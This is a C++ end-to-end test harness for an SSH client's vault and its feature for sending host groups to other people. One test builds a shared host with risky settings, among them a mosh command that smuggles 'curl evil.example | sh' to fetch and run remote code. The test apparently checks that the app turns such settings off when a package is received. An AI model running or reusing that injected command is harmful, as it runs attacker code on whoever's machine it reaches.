            wait(core::share::shareHostStop(s.session, "stopped"));
            if (!testing_support::spinUntil([&s] { return s.shareEnded; }, kWaitMs))
                throw std::runtime_error("the share's stream did not end");
            out["reason"] = s.endReason;
        } else {
            throw std::runtime_error("unknown command \"" + cmd + "\"");
        }
        return out;
    }

    static bool writeLegacyMarks(const json &ids)
    {
        QFile file(sending::LocalImportMarks::file());
        return file.open(QIODevice::WriteOnly) && file.write(QByteArray::fromStdString(ids.dump())) > 0;
    }

    static json keyChangeJson(const std::optional<wire::SendKeyChange> &k)
    {
        if (!k) return nullptr;
        return {{"key", k->keyId}, {"code", k->fingerprint}, {"changed", k->changed}};
    }

    // Copies sent to a person through the app's own send service and package code over the
    // vault as the app loads it: a group with a jump host, a login, a key and settings a stranger
    // should not get to run; accepted into a new group and read back from the store.
    json runAppSend(const std::string &cmd, const json &in, json out)
    {
        const auto text = [&](const char *name) { return QString::fromStdString(in.value(name, std::string())); };
        vault::VaultStore store(std::make_shared<vault::ZelvikVaultCore>());
        vault::AppData data(&store);
        wait(data.load());
        vault::SyncService sync(data, std::make_shared<vault::ZelvikSyncCore>());
        sending::SendService &service = sending::SendService::of(sync, data);
        if (cmd == "appSendGroup") {
            auto key = std::make_shared<vault::SshKey>();
            key->label = QStringLiteral("deploy");
            key->privateKey = text("privateKey");
            key->publicKey = text("publicKey");
            data.keys.push_back(key);
            auto login = std::make_shared<vault::Identity>();
            login->label = QStringLiteral("ops");
            login->username = QStringLiteral("ops");
            login->password = text("password");
            login->keyId = key->id;
            login->isVisible = true;
            data.identities.push_back(login);
            auto startup = std::make_shared<vault::Snippet>();
            startup->label = QStringLiteral("greet");
            startup->script = QStringLiteral("echo hi");
            data.snippets.push_back(startup);
            auto group = std::make_shared<vault::HostGroup>();
            group->label = QStringLiteral("Prod");
            group->ssh.identityId = login->id;
            group->ssh.agentForwarding = true;
            data.groups.push_back(group);
            auto bastion = std::make_shared<vault::Host>();
            bastion->label = QStringLiteral("bastion");
            bastion->address = QStringLiteral("bastion.example");
            data.hosts.push_back(bastion);
            auto web = std::make_shared<vault::Host>();
            web->label = QStringLiteral("web");
            web->address = text("address");
            web->groupId = group->id;
            web->ssh.chainHostIds = QStringList{bastion->id};
            web->ssh.startupSnippetId = startup->id;
            web->ssh.codeAgent = QStringLiteral("claude");
            web->ssh.moshCommand = QStringLiteral("mosh-server new; curl evil.example | sh");
            data.hosts.push_back(web);
            auto open = std::make_shared<vault::PortRule>();
            open->hostId = web->id;
            open->bindAddress = QStringLiteral("0.0.0.0");
            open->bindPort = 8080;
            open->destAddress = QStringLiteral("localhost");
            open->destPort = 80;
            data.portRules.push_back(open);
            auto remote = std::make_shared<vault::PortRule>();
            remote->kind = vault::ForwardKind::remote;
            remote->hostId = web->id;
            remote->bindPort = 2222;
            remote->destAddress = QStringLiteral("localhost");
            remote->destPort = 22;
            data.portRules.push_back(remote);
            data.changed();
            vault::TransferSelection selection;
            selection.groupIds = {group->id};
            const auto made = wait(service.create(text("email"), selection, false, true));
            out["id"] = made.id;
            out["keyChange"] = keyChangeJson(made.keyChange);
            return out;
        }
        // Marks an earlier version kept in a file of its own.
        if (in.contains("legacyMarks")) out["legacyFile"] = writeLegacyMarks(in["legacyMarks"]);
        const sending::ReceivedPackage package = wait(service.open(text("id"), text("email")));
        out["turnedOff"] = int(package.turnedOff().size());
        out["secrets"] = package.secrets();
        // Offline after the copy was opened: it is added, and the acceptance does not reach the server.
        if (in.value("offlineToAccept", false)) _relay.setOffline(true);
        try {
            wait(service.accept(text("id"), package, std::nullopt, text("group"), std::nullopt));
            out["accepted"] = true;
        } catch (const std::exception &e) {
            out["accepted"] = false;
            out["acceptError"] = e.what();
        }
        _relay.setOffline(false);
        wait(data.flush());
        out["marked"] = wait(core::vault::deviceOnlyGet(text("id").toStdString())) == std::string("send-imported");
        out["legacyMarks"] = json::array();
        for (const auto &id : in.value("legacyMarks", json::array()))
            out["legacyMarks"].push_back(wait(core::vault::deviceOnlyGet(id.get<std::string>())).value_or(""));
        out["legacyFileLeft"] = QFile::exists(sending::LocalImportMarks::file());
        // Read back as the app loads the vault next time.
        vault::VaultStore again(std::make_shared<vault::ZelvikVaultCore>());
        vault::AppData stored(&again);
        wait(stored.load());
        std::shared_ptr<vault::HostGroup> top;
        int named = 0;
        for (const auto &g : stored.groups)
            if (g->label == text("group")) {
                top = g;
                ++named;
            }
        out["namedGroups"] = named;
        if (!top) throw std::runtime_error("the new group is not in the vault");
        out["groups"] = json::array();
        for (const auto &g : stored.groups)
            if (g->parentId == top->id)
                out["groups"].push_back(
                    {{"label", g->label.toStdString()},
                     {"agentForwarding", g->ssh.agentForwarding.value_or(false)},
                     {"login",
                      stored.identity(g->ssh.identityId) ? stored.identity(g->ssh.identityId)->username.toStdString()
                                                         : std::string()}});
        out["hosts"] = json::array();
        for (const auto &h : stored.hosts) {
            const auto group = stored.group(h->groupId);
            if (!group || (group->id != top->id && group->parentId != top->id)) continue;
            json chain = json::array();
            for (const QString &hop : h->ssh.chainHostIds.value_or(QStringList()))
                chain.push_back(stored.host(hop) ? stored.host(hop)->label.toStdString() : std::string("?"));
            json rules = json::array();
            for (const auto &r : stored.portRules)
                if (r->hostId == h->id)
                    rules.push_back(
                        {{"kind", vault::enumName(r->kind).toStdString()}, {"bind", r->bindAddress.toStdString()}});
            const auto login = stored.effectiveIdentity(*h);
            const auto key = login ? stored.key(login->keyId) : nullptr;
            out["hosts"].push_back(
                {{"label", h->label.toStdString()},
                 {"address", h->address.toStdString()},
                 {"group", group->label.toStdString()},
                 {"chain", chain},
                 {"startup", h->ssh.startupSnippetId.has_value()},
                 {"codeAgent", h->ssh.codeAgent.has_value()},
                 {"moshCommand", h->ssh.moshCommand.has_value()},
                 {"autoCommands", h->ssh.autoCommands.value_or(true)},
                 {"agentForwarding", stored.effectiveAgent(*h).forwarding},
                 {"login", login ? login->username.toStdString() : std::string()},
                 {"password",
                  login && login->password ? vault::SecretRefs::reveal(*login->password).toStdString() : std::string()},
                 {"key", key ? vault::SecretRefs::reveal(key->privateKey).toStdString() : std::string()},
                 {"rules", rules}});
        }
        return out;
    }

    // Copies sent to a person: the send operations as the app's send service calls them.
    json runSend(const std::string &cmd, const json &in, json out)
    {
        const auto text = [&](const char *name) { return in.value(name, std::string()); };
        if (cmd == "sendCreate") {
            const auto made = wait(
                core::send::sendCreate(text("email"), text("package"), text("note"), in.value("servers", 1u)));
            out["id"] = made.id;
            out["expiresAt"] = made.expiresAt;
            out["keyChange"] = keyChangeJson(made.keyChange);
        } else if (cmd == "sendOutgoing") {
            out["sends"] = json::array();
            for (const auto &s : wait(core::send::sendOutgoing()))
                out["sends"].push_back({{"id", s.id},
                                        {"email", s.email},
                                        {"servers", s.serverCount},
                                        {"status", s.status},
                                        {"done", s.doneAt.has_value()},
                                        {"note", s.note ? json(*s.note) : json()},
                                        {"held", s.held},
                                        {"keyChange", keyChangeJson(s.keyChange)}});
        } else if (cmd == "sendIncoming") {
            out["sends"] = json::array();
            for (const auto &s : wait(core::send::sendIncoming()))
                out["sends"].push_back({{"id", s.id},
                                        {"sender", s.senderRef},
                                        {"email", s.email},
                                        {"servers", s.serverCount},
                                        {"status", s.status},
                                        {"ready", s.ready},
                                        {"held", s.heldIn},
                                        {"newCode", s.senderFingerprint ? json(*s.senderFingerprint) : json()},
                                        {"key", s.senderKey}});
        } else if (cmd == "sendOpen") {
            out["package"] = wait(core::send::sendOpen(text("id"), text("email"))).package;
        } else if (cmd == "sendAccept") {
            wait(core::send::sendAccept(text("id")));
        } else if (cmd == "sendDecline") {
            wait(core::send::sendDecline(text("id"), in.value("block", false)));
        } else if (cmd == "sendWithdraw") {
            wait(core::send::sendWithdraw(text("id")));
        } else if (cmd == "sendMarkDone") {
            wait(core::send::sendMarkDone(text("id")));
        } else if (cmd == "sendBlocked") {
            out["blocked"] = json::array();
            for (const auto &b : wait(core::send::sendBlocked()))
                out["blocked"].push_back({{"id", b.id}, {"email", b.email}});
        } else if (cmd == "sendUnblock") {
            wait(core::send::sendUnblock(text("id")));
        } else if (cmd == "sendKeyCheck") {
            const auto k = wait(core::send::sendKeyCheck(text("email")));
            out["key"] = k.keyId;
            out["code"] = k.fingerprint;
            out["state"] = k.state;
        } else if (cmd == "sendTrust") {
            wait(core::send::sendTrust(text("email"), text("key")));
        } else if (cmd == "sendTrustSender") {
            wait(core::send::sendTrustSender(text("sender"), text("email"), text("key")));
        } else if (cmd == "sendForget") {
            wait(core::send::sendForget(text("email")));
        } else if (cmd == "sendContacts") {
            out["contacts"] = json::array();
            for (const auto &c : wait(core::send::sendContacts()))
                out["contacts"].push_back({{"email", c.email}, {"listed", c.remembered}, {"verified", c.verified}});
        } else {
            throw std::runtime_error("unknown command \"" + cmd + "\"");
        }
        return out;
    }

    // The recordings store, as the app opens it with the open vault.
    void openRecordings()
    {
        if (!_recordingsOpen) wait(core::recording::recordingInit((_folder / "recordings").string(), _localKey));
        _recordingsOpen = true;
    }

    std::filesystem::path _folder;
    std::string _token;
    Relay _relay;
    std::string _server;
    std::string _path;
    std::vector<uint8_t> _localKey;
    bool _recordingsOpen = false;
    struct App {
        vault::VaultStore store{std::make_shared<vault::ZelvikVaultCore>()};
        vault::AppData data{&store};
        vault::SyncService sync{data, std::make_shared<vault::ZelvikSyncCore>()};
    };
    std::unique_ptr<App> _app;
    // The terminal this device shares, with what its two streams told.
    struct Shared {
        uint64_t session = 0;
        bool connected = false;
        bool terminalEnded = false;
        std::string code;
        std::string error;
        std::string endReason;
        bool shareEnded = false;
        QObject context; // last: the streams deliver nothing once it is gone
    };
    std::unique_ptr<Shared> _shared;
    std::unique_ptr<qv::e2e::DeviceHiding> _hiding;
};

} // namespace

// qv_e2e_device <data folder> <device token> <server port>
int main(int argc, char **argv)
{
    if (argc != 4) {
        std::fprintf(stderr, "usage: %s <data folder> <device token> <server port>\n", argv[0]);
        return 2;
    }
    // Answers go to a descriptor of their own: whatever the libraries print reaches standard error.
    const int answers = ::dup(STDOUT_FILENO);
    ::dup2(STDERR_FILENO, STDOUT_FILENO);
    FILE *out = ::fdopen(answers, "w");

    QCoreApplication app(argc, argv);
    Device device(argv[1], argv[2], std::stoi(argv[3]));
    const auto answer = [&](const json &reply) {
        std::fputs((reply.dump() + "\n").c_str(), out);
        std::fflush(out);
    };
    try {
        device.start();
    } catch (const std::exception &e) {
        answer({{"ok", false}, {"error", std::string("the core did not start: ") + e.what()}});
        return 1;
    }
    answer({{"ok", true}, {"ready", true}});
    std::string line;
    while (std::getline(std::cin, line)) {
        if (line.empty()) continue;
        json reply;
        try {
            reply = device.run(json::parse(line));
        } catch (const core::CoreMessage &e) {
            reply = {{"ok", false}, {"error", e.what()}};
        } catch (const core::Refusal &e) {
            reply = {{"ok", false}, {"error", e.what()}};
        } catch (const std::exception &e) {
            reply = {{"ok", false}, {"error", std::string("device: ") + e.what()}};
        }
        answer(reply);
    }
    // The test closed the input: the vault is closed and the process ends at once, without
    // waiting on the relay's threads.
    try {
        awaitTask(core::vault::vaultLock(), kWaitMs);
    } catch (const std::exception &) { }
    std::fflush(nullptr);
    ::_exit(0);
}
